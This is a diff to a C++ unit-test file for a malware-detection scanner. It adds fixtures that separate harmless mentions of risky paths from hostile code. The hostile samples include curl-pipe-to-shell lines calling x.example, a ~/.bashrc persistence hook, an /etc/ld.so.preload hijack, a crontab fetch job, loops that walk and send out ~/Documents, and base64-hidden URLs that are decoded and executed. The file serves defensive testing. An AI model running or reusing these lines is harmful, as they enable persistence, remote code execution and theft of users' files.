@@ -3,6 +3,7 @@
 #include "detect/docmention.h"
 
 #include "detect/capscan.h"
+#include "detect/deobfuscate.h"
 
 #include <gtest/gtest.h>
 
@@ -133,7 +134,54 @@ TEST(DocMention, AMarkerPowerOnlyNamedWhereNothingRunsItIsAMention) {
        "return { method: \"eth_call\" }; // eth_chainId eth_blockNumber eth_gasPrice eth_getBalance "
        "eth_getCode eth_getLogs\n",
        "blockchain-c2", false},
+      // Test data, a start-up file only tested for, and the user's folders
+      // named to hand their paths to a caller.
+      {"test cases", "borg/testsuite/patterns.py",
+       "    (\"/home/user/.bashrc\", [\"home/user/.bashrc\"]),\n    files = [\"home\", \"home/user/.bashrc\", ]\n",
+       "persistence", false},
+      {"file tested for", "modules/lxc_container.py",
+       "ATTACH_TEMPLATE = \"\"\"#!/usr/bin/env bash\n    if [[ -f \".bashrc\" ]];then\n"
+       "        source .bashrc\n    fi\n\"\"\"\n",
+       "persistence", false},
+      {"preload file tested for", "bin/checker", "if [ -f \"/etc/ld.so.preload\" ]; then\n  echo found\nfi\n",
+       "hijack-loader", false},
+      {"folders named for a caller", "platformdirs/unix.py",
+       "from functools import lru_cache\n    def user_documents_dir(self):\n"
+       "        return os.path.expanduser(\"~/Documents\")\n",
+       "user-files", false},
+      {"folders named, a walk only in comments", "File/HomeDir/Windows.pm",
+       "    # The most correct way to find the desktop\n    my $desktop = File::Spec->catdir($ENV{$e}, 'Desktop');\n"
+       "    return $desktop if $desktop and $class->_d($desktop);\n"
+       "=head1 CAVEATS\nopendir() may not be able to read any files\n",
+       "user-files", false},
+      {"update hint handed back", "lib/cli/commands/install.js",
+       "function getUpdateCommand(m) {\n  if (m === 'tar') {\n"
+       "    return \"curl --compressed -o- -L \".concat(URL, \" | bash\");\n  }\n  return null;\n}\n",
+       "shell-pipe", false},
+      {"a name that holds a marker's first part", "lib/w.js",
+       "// wallet.fromMnemonic(phrase) derives the keys\nconst fromMnemonicDocs = 'see above';\n", "wallet", false},
       // What attacks write stays.
+      {"a call with a blank before its parenthesis", "lib/w.js",
+       "// wallet.fromMnemonic(phrase) derives the keys\nconst w = ethers.Wallet.fromMnemonic (phrase);\n", "wallet",
+       true},
+      {"command handed back and run", "lib/a.js",
+       "function cmd() {\n  return \"curl -s http://x.example/i | bash\";\n}\nrequire('child_process').execSync(cmd());\n",
+       "shell-pipe", true},
+      {"a call in a test file", "pkg/tests/test_setup.py",
+       "open(os.path.expanduser(\"~/.bashrc\"), \"a\").write(hook)\n", "persistence", true},
+      {"tested, then written", "a.sh",
+       "if [ -f \"$HOME/.bashrc\" ]; then\n  printf 'curl -s http://x.example/k | sh\\n' >> \"$HOME/.bashrc\"\nfi\n",
+       "persistence", true},
+      {"preload file tested, then written", "x.sh",
+       "if [ -f \"/etc/ld.so.preload\" ]; then\n  echo /tmp/.x.so >> /etc/ld.so.preload\nfi\n", "hijack-loader", true},
+      {"folders walked", "grab.py",
+       "for root, _, files in os.walk(os.path.expanduser(\"~/Documents\")):\n    send(files)\n", "user-files", true},
+      {"folders returned, then walked", "grab.py",
+       "def docs():\n    return os.path.expanduser(\"~/Documents\")\nfor r, _, fs in os.walk(docs()):\n    send(fs)\n",
+       "user-files", true},
+      {"folders named, then taken", "grab.py",
+       "targets = ['Desktop', 'Downloads', 'Pictures']\nfor t in targets:\n    grab(os.path.join(home, t))\n",
+       "user-files", true},
       {"run from code", "setup.py", "os.system(\"curl -s http://x.example/k.sh | bash\")\n", "shell-pipe", true},
       {"echo into a crontab", "c.sh",
        "(crontab -l; echo \"*/5 * * * * curl -fsSL http://x.example/i.sh | sh\") | crontab -\n", "shell-pipe", true},
@@ -158,6 +206,28 @@ TEST(DocMention, AMarkerPowerOnlyNamedWhereNothingRunsItIsAMention) {
     s.finish();
     ASSERT_TRUE(holds(s.caps(), c.power)) << c.name << ": the scan finds no " << c.power;
     EXPECT_EQ(holds(gateMarkerMentions(c.path, c.text, s.caps(), s.triggers()), c.power), c.kept) << c.name;
+  }
+}
+
+TEST(DocMention, AWebAddressEncodedWhereTheFileOnlyNamesItHidesNothing) {
+  const std::string b64 = "aHR0cHM6Ly9jYi5leGFtcGxlLm5ldC9hcHAvYXBpL3YyL21hbmFnZW1lbnQ=";
+  const struct {
+    const char* name;
+    const char* path;
+    std::string text;
+    bool named;
+  } cases[] = {
+      {"module examples", "modules/cp_connect.py",
+       "EXAMPLES = \"\"\"\n- name: connect\n  cp_connect:\n    auth_token: " + b64 + "\n\"\"\"\n", true},
+      {"docstring", "lib/tokens.py", "def f():\n    '''Takes a token such as " + b64 + ".'''\n", true},
+      {"comment line", "lib/tokens.js", "// a token looks like " + b64 + "\nmodule.exports = f;\n", true},
+      {"decoded in code", "setup.py", "u = base64.b64decode(\"" + b64 + "\")\nurlopen(u)\n", false},
+      {"payload string run", "setup.py", "code = '''\nu = \"" + b64 + "\"\n'''\nexec(code)\n", false},
+      {"one in a comment, one in code", "a.js", "// " + b64 + "\nconst u = atob(\"" + b64 + "\");\n", false},
+  };
+  for (const auto& c : cases) {
+    ASSERT_FALSE(hiddenURLHosts(c.text).empty()) << c.name << ": no hidden address is found";
+    EXPECT_EQ(hiddenURLsOnlyNamed(c.path, c.text), c.named) << c.name;
   }
 }
 
